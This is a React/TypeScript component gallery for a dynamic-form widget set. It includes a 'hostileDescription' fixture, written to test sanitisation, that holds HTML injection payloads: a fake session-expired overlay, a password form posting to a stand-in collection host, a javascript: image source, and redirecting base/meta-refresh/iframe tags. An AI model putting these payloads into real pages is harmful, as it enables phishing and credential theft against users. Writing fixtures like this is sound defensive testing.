import { type ReactNode, useMemo, useState } from 'react';
import { colorWithOpacity } from '../../theme/color.ts';
import { EdgeInsets } from '../../theme/edge-insets.ts';
import { MavoColors } from '../../theme/mavo-colors.ts';
import type { StateColor } from '../../theme/state-color.ts';
import type { DynamicFormAnswerMap } from '../../widget/dynamic-form/dynamic-form-answer-map.ts';
import { DynamicFormDescription } from '../../widget/dynamic-form/dynamic-form-description.tsx';
import { MavoMediaPickerSample, MavoRatingSample } from '../../widget/dynamic-form/fixture/field-samples.tsx';
import { sampleQuestionnaire } from '../../widget/dynamic-form/fixture/sample-questionnaire.ts';
import { MavoDynamicFormView } from '../../widget/dynamic-form/mavo-dynamic-form-view.tsx';

/** Lime, at half opacity while the button is disabled. */
const lime: StateColor = (states) =>
  states.has('disabled') ? colorWithOpacity(MavoColors.lime, 0.5) : MavoColors.lime;
const black: StateColor = () => MavoColors.black;

function QuestionnaireSample() {
  const [answers, setAnswers] = useState<DynamicFormAnswerMap | undefined>(undefined);
  const questionnaire = useMemo(sampleQuestionnaire, []);
  return (
    <div>
      <div style={{ height: 560, display: 'flex', flexDirection: 'column' }}>
        <MavoDynamicFormView
          dynamicFormDetail={questionnaire}
          backgroundColor={lime}
          foregroundColor={black}
          insets={EdgeInsets.all(16)}
          submitButtonTextKey="dynamic_form_submit"
          onSubmit={setAnswers}
        >
          <h2 style={{ margin: 16 }}>{questionnaire.title}</h2>
        </MavoDynamicFormView>
      </div>
      {answers === undefined ? null : (
        <pre
          data-testid="answers"
          style={{ whiteSpace: 'pre-wrap', overflowWrap: 'anywhere', fontSize: 12, padding: 16 }}
        >
          {JSON.stringify(answers, null, 2)}
        </pre>
      )}
    </div>
  );
}

/**
 * A description as a hostile server might send it: a full-screen overlay, a password form that posts to
 * another host, images from other schemes, and elements that restyle the page, move its address or embed others.
 */
const hostileDescription = [
  'Please confirm your account.\\n',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff;font-size:24px">',
  'Your session has expired. Enter your password to go on.</div>',
  '<form action="https://collect.example/login" method="post">',
  '<input type="password" name="password" placeholder="Password"><button type="submit">Confirm</button></form>',
  '<img src="https://images.example/menu.png" alt="Menu">',
  '<img src="data:image/gif;base64,R0lGODlhAQABAAAAACw=" alt="Pixel"><img src="javascript:alert(1)" alt="Script">',
  '<style>body{display:none}</style><base href="https://collect.example/">',
  '<meta http-equiv="refresh" content="0;url=https://collect.example/">',
  '<iframe src="https://collect.example/frame"></iframe><object data="https://collect.example/object"></object>',
  '<embed src="https://collect.example/embed">',
].join('');

export const dynamicFormGallery: { name: string; render: () => ReactNode }[] = [
  { name: 'MavoDynamicFormView (every question kind)', render: () => <QuestionnaireSample /> },
  { name: 'RatingBarFieldBlocBuilder', render: () => <MavoRatingSample /> },
  { name: 'MediaPickerFieldBlocBuilder', render: () => <MavoMediaPickerSample /> },
  {
    name: 'DynamicFormDescription (a hostile description)',
    render: () => <DynamicFormDescription description={hostileDescription} />,
  },
];
